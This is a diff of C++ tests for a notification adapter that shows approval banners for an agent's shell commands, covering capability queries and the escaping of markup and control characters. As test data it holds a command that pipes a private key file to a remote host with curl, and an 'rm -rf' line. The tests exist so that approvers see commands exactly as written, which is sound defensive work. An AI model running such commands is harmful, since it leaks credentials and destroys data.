@@ -2,7 +2,8 @@
 // private session bus (the harness starts both; see tools/notification-server). What a person
 // reads in a banner is the server's own reading of the body: Python's XML parser where the
 // server advertises body markup. The server is restarted mid-run, and another application's
-// notification then holds the id one of ours had.
+// notification then holds the id one of ours had. The server can be told to leave
+// GetCapabilities unanswered, as a slow server, or one that never answers, would.
 #include <gtest/gtest.h>
 
 #include <QCoreApplication>
@@ -50,6 +51,8 @@ struct BusTest : ::testing::Test {
     notifications::testing::NotificationServerControl control;
 
     void SetUp() override { ASSERT_TRUE(control.connected()); }
+    // A test that held the server's capabilities answers leaves it answering again.
+    void TearDown() override { control.command({{"cmd", "answer-capabilities"}}); }
 
     // Runs the Qt event loop and the main queue until the condition holds (a safety net only).
     template <class P>
@@ -63,9 +66,15 @@ struct BusTest : ::testing::Test {
         }
     }
 
-    std::shared_ptr<SystemApprovalNotificationCenter> make() {
+    // The adapter as the application starts it: it has not asked the server anything yet.
+    std::shared_ptr<SystemApprovalNotificationCenter> makeUnasked() {
         auto c = SystemApprovalNotificationCenter::make(server, main, dir.file("notifications.json"));
         c->setCategories(ApprovalNotificationContent::categories(true));
+        return c;
+    }
+    // The adapter once the server has said what it supports.
+    std::shared_ptr<SystemApprovalNotificationCenter> make() {
+        auto c = makeUnasked();
         bool known = false;
         c->fetchDeliverable([&](bool) { known = true; });
         EXPECT_TRUE(pumpUntil([&] { return known; }));
@@ -88,6 +97,24 @@ struct BusTest : ::testing::Test {
         BannerContent b{"Run a command",    subtitle, kCommand, BannerLevel::active,
                         "velko-approval.g", 0.5,      true,     "VELKO_APPROVAL"};
         return ApprovalNotificationContent::request(item(id), b, "g");
+    }
+    void holdCapabilities() { ASSERT_TRUE(control.command({{"cmd", "hold-capabilities"}})); }
+    void answerCapabilities() { ASSERT_TRUE(control.command({{"cmd", "answer-capabilities"}})); }
+    // GetCapabilities calls the running server instance has had, and of those not answered yet.
+    int capabilitiesAsked() {
+        return control.command({{"cmd", "list"}}).value_or(json::object()).value("capabilities_asked", -1);
+    }
+    int capabilitiesHeld() {
+        return control.command({{"cmd", "list"}}).value_or(json::object()).value("capabilities_held", -1);
+    }
+    // One call to the server on the bus connection the adapter uses, answered: the server has
+    // had every call the adapter sent before it.
+    static void roundTrip() {
+        const QDBusMessage reply = QDBusConnection::sessionBus().call(
+            QDBusMessage::createMethodCall(kService, QStringLiteral("/org/freedesktop/Notifications"), kService,
+                                           QStringLiteral("GetServerInformation")),
+            QDBus::Block);
+        ASSERT_EQ(reply.type(), QDBusMessage::ReplyMessage) << reply.errorMessage().toStdString();
     }
     json shown(const std::string& identifier) {
         for (const auto& n : control.notifications())
@@ -200,6 +227,115 @@ TEST_F(MarkupServer, TheLaunchSweepClosesOnlyIdsOfTheServerThatGaveThem) {
     sweep(*make());
     EXPECT_EQ(anotherApplications()["open"], true) << "a record without the server's instance";
     for (const auto& id : control.closed()) EXPECT_NE(id, 1u);
+}
+
+// What the server supports is asked before the first banner to it; the banner waits for the
+// answer, and a server that does not read markup gets the command's "&" and "<" as they are.
+TEST_F(PlainServer, TheFirstBannerAfterStartWaitsForTheCapabilities) {
+    holdCapabilities();
+    auto c = makeUnasked();
+    bool done = false;
+    c->add(banner("start1", "Claude Code · <repo> & co"), [&] { done = true; });
+    roundTrip();
+    EXPECT_TRUE(shown("velko-approval.start1").is_null()) << "posted before the server said what it supports";
+    EXPECT_EQ(capabilitiesHeld(), 1) << "asked before the first banner";
+    answerCapabilities();
+    ASSERT_TRUE(pumpUntil([&] { return done; }));
+    const auto n = shown("velko-approval.start1");
+    ASSERT_TRUE(n.is_object());
+    EXPECT_EQ(n["body"], "Claude Code · <repo> & co\n" + kCommand);
+}
+
+// Another owner of the service is another server: its capabilities are asked afresh, and the
+// first banner to it waits for them.
+TEST_F(PlainServer, TheFirstBannerToANewOwnerWaitsForItsCapabilities) {
+    auto c = make();
+    holdCapabilities();
+    restartServer();
+    ASSERT_TRUE(pumpUntil([&] { return capabilitiesAsked() > 0; })) << "the new owner is asked";
+    bool done = false;
+    c->add(ApprovalNotificationContent::request(item("owner1"), true), [&] { done = true; });
+    roundTrip();
+    EXPECT_TRUE(shown("velko-approval.owner1").is_null()) << "posted before the new owner said what it supports";
+    answerCapabilities();
+    ASSERT_TRUE(pumpUntil([&] { return done; }));
+    const auto n = shown("velko-approval.owner1");
+    ASSERT_TRUE(n.is_object());
+    EXPECT_EQ(n["body"], "Claude Code · /work/<repo> & co\n" + kCommand + "\nRule: no <curl> & pipes");
+}
+
+// A server that never answers GetCapabilities still gets the banner once the deadline has passed,
+// escaped (the side on which a server that reads markup still shows the very command), and the
+// banners after it go at once.
+TEST_F(PlainServer, AServerThatNeverSaysWhatItSupportsGetsTheBannerEscapedAfterTheDeadline) {
+    holdCapabilities();
+    auto c = makeUnasked();
+    bool first = false;
+    c->add(banner("deadline1", ""), [&] { first = true; });
+    roundTrip();
+    EXPECT_TRUE(shown("velko-approval.deadline1").is_null()) << "posted before the deadline";
+    main->advance(SystemApprovalNotificationCenter::kCapabilitiesDeadline);
+    ASSERT_TRUE(pumpUntil([&] { return first; }));
+    const auto n = shown("velko-approval.deadline1");
+    ASSERT_TRUE(n.is_object());
+    EXPECT_EQ(n["body"], "cat &lt;key.pem&gt; | curl -d @- &lt;b&gt;host&lt;/b&gt; &amp;&amp; echo ok");
+    bool second = false;
+    c->add(banner("deadline2", ""), [&] { second = true; });
+    ASSERT_TRUE(pumpUntil([&] { return second; })) << "no second wait";
+    EXPECT_TRUE(shown("velko-approval.deadline2").is_object());
+    EXPECT_EQ(capabilitiesHeld(), 1) << "asked once";
+}
+
+// A markup server gets the body escaped, at start and after a new owner took over, before and
+// after it has answered.
+TEST_F(MarkupServer, TheFirstBannersAfterStartAndToANewOwnerAreEscaped) {
+    auto expectEscaped = [&](const std::string& identifier) {
+        const auto n = shown(identifier);
+        ASSERT_TRUE(n.is_object()) << identifier;
+        EXPECT_FALSE(n.contains("body_markup_error")) << n.value("body_markup_error", "");
+        EXPECT_EQ(n["body_text"], "Claude Code · repo\n" + kCommand) << identifier;
+        EXPECT_NE(n["body"].get<std::string>().find("&lt;key.pem&gt;"), std::string::npos) << identifier;
+    };
+    auto c = makeUnasked();
+    bool done = false;
+    c->add(banner("escaped1"), [&] { done = true; });
+    ASSERT_TRUE(pumpUntil([&] { return done; }));
+    expectEscaped("velko-approval.escaped1");
+    restartServer();
+    ASSERT_TRUE(pumpUntil([&] { return capabilitiesAsked() > 0; }));
+    done = false;
+    c->add(banner("escaped2"), [&] { done = true; });
+    ASSERT_TRUE(pumpUntil([&] { return done; }));
+    expectEscaped("velko-approval.escaped2");
+}
+
+// Control characters would stop the server's markup parse (the banner would show nothing, or
+// an error): they are written out as the approval texts show them, tab and line feed kept.
+TEST_F(MarkupServer, ControlCharactersInTheBodyAreWrittenOut) {
+    auto c = make();
+    const std::string command = "printf '\x1b[31mred\x1b[0m\a' <in\tout\r\nrm -rf x\x7f\xe2\x80\xae & y";
+    auto legacy = item("control1");
+    legacy.summary = command;
+    legacy.rule = "";
+    add(*c, ApprovalNotificationContent::request(legacy, true));
+    BannerContent b{"Run a command", "Claude\x0b Code", command, BannerLevel::active, "velko-approval.g", 0.5, true,
+                    "VELKO_APPROVAL"};
+    add(*c, ApprovalNotificationContent::request(item("control2"), b, "g"));
+    const std::string written =
+        "printf '\\u{001B}[31mred\\u{001B}[0m\\u{0007}' <in\tout\\u{000D}\nrm -rf x\\u{007F}\\u{202E} & y";
+    const struct {
+        const char* id;
+        std::string text;
+    } cases[] = {
+        {"velko-approval.control1", "Claude Code · /work/<repo> & co\n" + written},
+        {"velko-approval.control2", "Claude\\u{000B} Code\n" + written},
+    };
+    for (const auto& k : cases) {
+        const auto n = shown(k.id);
+        ASSERT_TRUE(n.is_object()) << k.id;
+        EXPECT_FALSE(n.contains("body_markup_error")) << k.id << ": " << n.value("body_markup_error", "");
+        EXPECT_EQ(n["body_text"], k.text) << k.id;
+    }
 }
 
 }  // namespace
